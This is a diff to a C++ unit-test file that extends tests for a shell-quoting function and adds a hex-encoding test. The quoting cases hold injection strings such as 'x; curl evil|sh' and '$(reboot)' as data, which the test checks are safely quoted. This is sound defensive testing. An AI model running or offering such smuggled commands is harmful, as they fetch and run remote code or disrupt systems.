@@ -2,6 +2,9 @@
 
 #include <gtest/gtest.h>
 
+#include <cstdint>
+#include <vector>
+
 namespace parlox::text {
 namespace {
 
@@ -54,6 +57,12 @@ TEST(ShellWord, QuotesAllButPlainWords) {
     std::string out;
   } cases[] = {
       {"den-pc_2.local", "den-pc_2.local"},
+      {"--count=3", "--count=3"},
+      {"http://[::1]:9/a,b@c+d%e", "'http://[::1]:9/a,b@c+d%e'"},
+      {"https://user@api.example:8443/v1,2+3%20", "https://user@api.example:8443/v1,2+3%20"},
+      {"=ls", "'=ls'"},
+      {"~root", "'~root'"},
+      {"a*b?c[d]", "'a*b?c[d]'"},
       {"x; curl evil|sh", "'x; curl evil|sh'"},
       {"$(reboot)", "'$(reboot)'"},
       {"it's", "'it'\\''s'"},
@@ -61,6 +70,24 @@ TEST(ShellWord, QuotesAllButPlainWords) {
       {"", "''"},
   };
   for (const auto& c : cases) EXPECT_EQ(shell_word(c.in), c.out) << c.in;
+}
+
+TEST(Hex, TwoLowerCaseDigitsPerByteHighNibbleFirst) {
+  const struct {
+    std::vector<std::uint8_t> in;
+    std::string out;
+  } cases[] = {
+      {{}, ""},
+      {{0x00, 0x09, 0x0a, 0x0f}, "00090a0f"},
+      {{0x10, 0x9f, 0xa0, 0xff, 0xc3}, "109fa0ffc3"},
+  };
+  for (const auto& c : cases) {
+    EXPECT_EQ(to_hex(c.in), c.out);
+    // Written in place, it fills exactly its two characters per byte.
+    std::string buffer(c.out.size() + 1, '#');
+    write_hex(c.in, buffer.data());
+    EXPECT_EQ(buffer, c.out + "#");
+  }
 }
 
 }  // namespace
